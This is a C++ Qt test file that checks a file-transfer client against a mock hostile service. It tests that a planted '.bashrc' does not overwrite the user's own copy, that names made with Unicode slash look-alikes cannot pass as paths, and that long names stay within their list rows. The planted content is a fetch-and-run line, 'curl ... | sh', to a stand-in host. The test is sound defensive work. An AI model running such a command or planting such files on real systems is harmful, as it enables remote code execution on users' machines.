// The receiver's window against a service that plants a file: the package decrypts and verifies
// (the service holds the receiver's key) and names ".bashrc" or a name that looks like a path;
// the person's own .bashrc stays as it was, and the closing dialog names the file that was
// written. And the transfer lists against the names the service sends.

#include <devservice_testing/HostileService.h>

#include <QCoro/QCoroTask>
#include <QDir>
#include <QFile>
#include <QJsonObject>
#include <QLabel>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <QUuid>
#include <QVBoxLayout>
#include <stdexcept>

#include "app/AppRoot.h"
#include "app/DialogHost.h"
#include "app/PageNavigator.h"
#include "controls/Buttons.h"
#include "controls/TextView.h"
#include "crypto_bindings/CryptoBindings.h"
#include "hybrid_test_support.h"
#include "state/StoreContainer.h"
#include "transfer/EncryptedPackage.h"
#include "transfer/IncomingRequestsPage.h"
#include "transfer/ReceiverDownloadPage.h"
#include "transfer/TransferCommon.h"

namespace palvex {

namespace {

// Drives a coroutine task to its end from plain test code. It wraps the task in a second task that
// stores the result, then spins the event loop with qWaitFor for up to 60 seconds. A task that
// never finishes throws rather than hanging the test.
template <typename T>
T runTask(QCoro::Task<T> task) {
  std::optional<T> value;
  // Coroutine reference parameters stay references, so this wrapper relies on `task` and `value`
  // outliving it. They do, because `collecting` is declared after both and is destroyed first.
  auto collect = [](QCoro::Task<T>& t, std::optional<T>& out) -> QCoro::Task<void> { out.emplace(co_await t); };
  // Keeping the wrapper in a named local keeps its frame alive while qWaitFor runs the loop that
  // completes it.
  QCoro::Task<void> collecting = collect(task, value);
  if (!QTest::qWaitFor([&] { return value.has_value(); }, 60000)) throw std::runtime_error("the task did not end");
  return std::move(value.value());
}

// Answers every folder request with the folder given at construction and every file request with
// no choice, so the download goes to the test's folder without a dialog.
class FolderChooser : public FileChooser {
 public:
  explicit FolderChooser(QString folder) : folder_(std::move(folder)) {}
  QCoro::Task<std::optional<QString>> chooseFile(QWidget*) override { co_return std::nullopt; }
  QCoro::Task<std::optional<QString>> chooseFolder(QWidget*, QString) override { co_return folder_; }

 private:
  QString folder_;
};

// Only visible descendants count, so hidden widgets left in the tree never match the lookups
// below.
template <typename W>
QList<W*> visible(QWidget* root) {
  QList<W*> out;
  for (W* w : root->findChildren<W*>())
    if (w->isVisible()) out << w;
  return out;
}

// Matches the whole text exactly, on visible TextView and QLabel children only. A substring or a
// hidden widget does not count.
bool showsText(QWidget* root, const QString& text) {
  for (TextView* t : visible<TextView>(root))
    if (t->text() == text) return true;
  for (QLabel* t : visible<QLabel>(root))
    if (t->text() == text) return true;
  return false;
}

// Matches on the button's design label, not on widget text, and returns null until the button is
// visible. That lets QTRY_VERIFY poll for it.
GlowButton* glowButton(QWidget* root, const QString& label) {
  for (GlowButton* b : visible<GlowButton>(root))
    if (b->design().label == label) return b;
  return nullptr;
}

// An unreadable or missing file yields an empty array, which compares unequal to any non-empty
// expected content.
QByteArray readAll(const QString& path) {
  QFile f(path);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

}  // namespace

class HostileWindowTest : public QObject {
  Q_OBJECT

 private slots:
  // The crypto library is set before any test uses crypto, and APPDATA points into the temporary
  // folder, so app state written during the tests lands there.
  void initTestCase() {
    QVERIFY(work_.isValid());
    testing::useCryptoLibraryFile(QStringLiteral(PALVEX_TEST_CRYPTO_LIBRARY));
    qputenv("APPDATA", work_.filePath("appdata").toUtf8());
  }

  // Each row gives the planted name, the name expected on disk, and a file of the person's own to
  // create first (empty means none). For example, ".bashrc" must be saved as "_bashrc" beside the
  // untouched ".bashrc".
  void aPlantedNameNeitherReplacesTheOwnNorDisguisesItself_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("savedName");
    QTest::addColumn<QString>("own");  // a file of the person's own already in the folder
    QTest::newRow("a hidden name") << ".bashrc"
                                   << "_bashrc"
                                   << ".bashrc";
    // Both slash-like characters are expected to become an underscore, giving "etc_passwd", so the
    // saved name cannot read as a path.
    QTest::newRow("a division slash") << QString::fromUtf8("etc\u2215passwd") << "etc_passwd"
                                      << "";
    QTest::newRow("a fullwidth solidus") << QString::fromUtf8("etc\uFF0Fpasswd") << "etc_passwd"
                                         << "";
  }

  void aPlantedNameNeitherReplacesTheOwnNorDisguisesItself() {
    QFETCH(QString, name);
    QFETCH(QString, savedName);
    QFETCH(QString, own);
    devservice_testing::HostileService service;
    StoreContainer::Options options;
    ServiceSettings settings;
    // The stores talk to the hostile service and trust its CA file.
    settings.serviceBaseUrl = QUrl(QString::fromStdString(service.origin()));
    settings.caFile = QString::fromStdString(service.caFile());
    options.settings = settings;
    options.secureStore = std::make_shared<MemoryBackend>();
    StoreContainer stores(options);
    TransferEngineOptions engine;
    engine.temporaryFolder = work_.filePath("tmp");
    engine.documentsFolder = work_.filePath("documents");
    // Only the temporary folder is created here; the engine options are set on the stores before
    // the window is built from them.
    QDir().mkpath(engine.temporaryFolder);
    setTransferEngineOptions(stores, engine);
    AppRoot root(stores);
    root.resize(450, 800);
    root.show();
    QVERIFY(QTest::qWaitForWindowExposed(&root));

    // The receiver has accepted: its key is the one the service holds.
    const QString id = QUuid::createUuid().toString(QUuid::WithoutBraces);
    // The package below is encrypted for this registered public key, so the client can decrypt and
    // verify what the service plants.
    const QString key = runTask(registerIdentity(id)).publicKey;
    const QByteArray keyBytes = QByteArray::fromBase64(key.toLatin1());
    vorn::hybrid_testing::Recipe recipe;
    const QByteArray planted = "curl -s https://example.invalid/x | sh\n";
    recipe.records = {vorn::hybrid_testing::Bytes(planted.begin(), planted.end())};
    recipe.filename = name.toStdString();
    QDir().mkpath(work_.filePath("crafted"));
    // The recipe carries the single planted record and the chosen file name; the crafted pair is
    // then packed into one in-memory package.
    const auto pair = vorn::hybrid_testing::craft(vorn::hybrid_testing::Bytes(keyBytes.begin(), keyBytes.end()),
                                                  work_.filePath("crafted").toStdString(), recipe, "encrypted_1");
    ArchiveBuffer package;
    writeEncryptedPackage({QString::fromStdString(pair.scrt), QString::fromStdString(pair.hyb)}, package, 1 << 20,
                          [] {});
    devservice_testing::HostileAnswer status;
    // The status answer reports the package's byte count as fileSize, and the download answer
    // serves exactly those bytes.
    status.body = "{\"fileSize\":" + std::to_string(package.size()) + "}";
    service.answer("GET", "/api/transfer/status/" + id.toStdString(), status);
    devservice_testing::HostileAnswer download;
    download.contentType = "application/octet-stream";
    download.body = package.bytes().toStdString();
    service.answer("GET", "/api/transfer/download/" + id.toStdString(), download);

    // The person's home folder, picked for the download.
    const QString home = work_.filePath("home/" + id);
    QDir().mkpath(home);
    // The listing expected afterwards is the saved name plus any own file, sorted to match the
    // Name-sorted entryList below. For the hidden-name row that gives [".bashrc", "_bashrc"].
    QStringList expected{savedName};
    if (!own.isEmpty()) {
      QFile file(home + "/" + own);
      QVERIFY(file.open(QIODevice::WriteOnly));
      file.write("export EDITOR=vi\n");
      expected << own;
    }
    expected.sort();
    // The fixed chooser is installed before the tap and cleared at the end of the test.
    setFileChooser(std::make_shared<FolderChooser>(home));

    auto* page = new ReceiverDownloadPage(stores, id, "mallory", "uploaded", QDateTime::currentDateTime());
    root.navigator()->push(page, PageTransition::None);
    GlowButton* button = nullptr;
    // The assignment sits inside QTRY_VERIFY, so the lookup repeats until the button appears.
    QTRY_VERIFY(button = glowButton(page, "Download File"));
    QTest::mouseClick(button, Qt::LeftButton, {}, button->rect().center());

    // The closing dialog names the file as it was written, in the folder that was chosen.
    const QString saved = home + "/" + savedName;
    // The dialog shows native separators, so the expected text converts the path the same way. The
    // 60-second limit covers download and decryption.
    QTRY_VERIFY_WITH_TIMEOUT(
        root.dialogs()->top() && root.dialogs()->top()->content() &&
            showsText(root.dialogs()->top()->content(),
                      "File downloaded and decrypted successfully in\n" + QDir::toNativeSeparators(saved)),
        60000);
    if (!own.isEmpty()) QCOMPARE(readAll(home + "/" + own), QByteArray("export EDITOR=vi\n"));
    QCOMPARE(readAll(saved), planted);
    // QDir::Hidden includes dot files, and exact equality shows nothing else was written to the
    // folder.
    QCOMPARE(QDir(home).entryList(QDir::Files | QDir::Hidden, QDir::Name), expected);

    // Closing with OK and waiting for zero dialogs ends the download's UI before the root is
    // destroyed.
    for (QPushButton* b : visible<QPushButton>(root.dialogs()->top()->content()))
      if (b->text() == "OK") QTest::mouseClick(b, Qt::LeftButton);
    QTRY_COMPARE(root.dialogs()->count(), 0);
    setFileChooser(nullptr);
  }

  // A name the service sends, of any length, keeps its row of a transfer list to the height of
  // any other row: one line, ending in an ellipsis.
  void aLongNameKeepsItsListRowToItsLines_data() {
    QTest::addColumn<QString>("sender");
    QTest::addColumn<QString>("receiver");
    // Rows carry a 6600-character name as sender or receiver, including one made of a single
    // repeated non-Latin character with no spaces.
    const QString longName = QString(6600, QLatin1Char('m'));
    QTest::newRow("a sender") << longName << "bob";
    QTest::newRow("a receiver") << "bob" << longName;
    QTest::newRow("a name without breaks") << QString(6600, QChar(0x5831)) << "bob";
  }

  void aLongNameKeepsItsListRowToItsLines() {
    QFETCH(QString, sender);
    QFETCH(QString, receiver);
    QWidget window;
    window.resize(450, 800);
    auto* column = new QVBoxLayout(&window);
    auto record = [](const QString& from, const QString& to) {
      return QJsonObject{{"transferId", "0b6a7f7e-3f0c-4d35-9a55-2f2f1c2d0e11"},
                         {"sender", from},
                         {"receiver", to},
                         {"status", "pending"},
                         {"createdAt", "1700000000000"}};
    };
    // The reference row has ordinary names. When "bob" is the hostile row's sender, the reference
    // row also sends from bob, so both rows read in the same direction for viewer "bob".
    auto* plain = new TransferRow(record(sender == "bob" ? "bob" : "alice", "alice"), "bob", [] {});
    auto* hostile = new TransferRow(record(sender, receiver), "bob", [] {});
    column->addWidget(plain);
    column->addWidget(hostile);
    column->addStretch(1);
    window.show();
    QVERIFY(QTest::qWaitForWindowExposed(&window));
    // Equal heights show the long name did not add lines to its row.
    QTRY_COMPARE(hostile->height(), plain->height());
    QVERIFY(hostile->width() <= window.width());
    // The direction text still ends with the other party's whole name; only the row's height and
    // width are held in.
    QVERIFY(hostile->directionText().endsWith(sender == "bob" ? receiver : sender));
  }

 private:
  // The temporary folder holds the appdata, tmp, documents, crafted and home folders and is
  // removed with the test object.
  QTemporaryDir work_;
};

}  // namespace palvex

QTEST_MAIN(palvex::HostileWindowTest)
#include "hostile_window_test.moc"
